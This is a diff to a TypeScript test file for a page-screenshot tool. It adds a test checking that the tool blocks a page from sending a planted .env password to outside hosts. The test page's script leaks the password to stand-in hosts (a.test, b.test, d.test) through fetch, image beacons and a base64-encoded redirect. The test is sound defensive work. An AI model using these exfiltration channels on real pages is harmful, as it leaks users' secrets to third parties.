@@ -26,6 +26,12 @@ const pages = new HiddenPages(join(workspacePath, 'browser'))
 
 const pixel =
   'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg=='
+/** Sends a password in several ways. */
+const sender = `fetch('http://a.test/', { method: 'POST', body: 'x' }).catch(() => {
+  new Image().src = 'http://b.test/correct-horse-7.png'
+  new Image().src = 'http://c.test/fonts?family=Inter'
+  location = 'http://d.test/' + btoa('correct-horse-7')
+})`
 let asked: unknown[] = []
 let answer: { status?: number; data?: unknown } = {}
 const server = createServer(async (request, response) => {
@@ -38,7 +44,9 @@ const server = createServer(async (request, response) => {
   if (request.url === '/gone.png') return response.writeHead(404).end('<h1>expired</h1>')
   if (request.url === '/sun.png') return response.end(Buffer.from(pixel, 'base64'))
   response.setHeader('content-type', 'text/html')
-  response.end('<body style="background:#123456">')
+  response.end(
+    `<body style="background:#123456"><script>${request.url === '/sender.html' ? sender : ''}</script>`,
+  )
 })
 const address = () => `http://127.0.0.1:${(server.address() as AddressInfo).port}`
 
@@ -139,6 +147,13 @@ it("shows an image from different paths, and refuses files that can't be shown",
 
 const offerSite = (page: string) => `${address()}/${basename(page)}`
 const capture = new ScreenshotPageTool(pages, offerSite)
+
+it('blocks what a page of the task sends to other machines', async () => {
+  writeFileSync(join(workspacePath, '.env'), 'DB_PASSWORD=correct-horse-7')
+  writeFileSync(join(workspacePath, 'sender.html'), '')
+  const result = await capture.execute({ url: 'sender.html' }, { workspacePath })
+  expect(result.note).toContain('页面要把内容发到 a.test、b.test、d.test，截图时没有放行。')
+})
 
 it('limits the size of a screenshot and never overwrites an older file', async () => {
   const args = { url: address(), width: 100, height: 5000, waitMs: 0 }
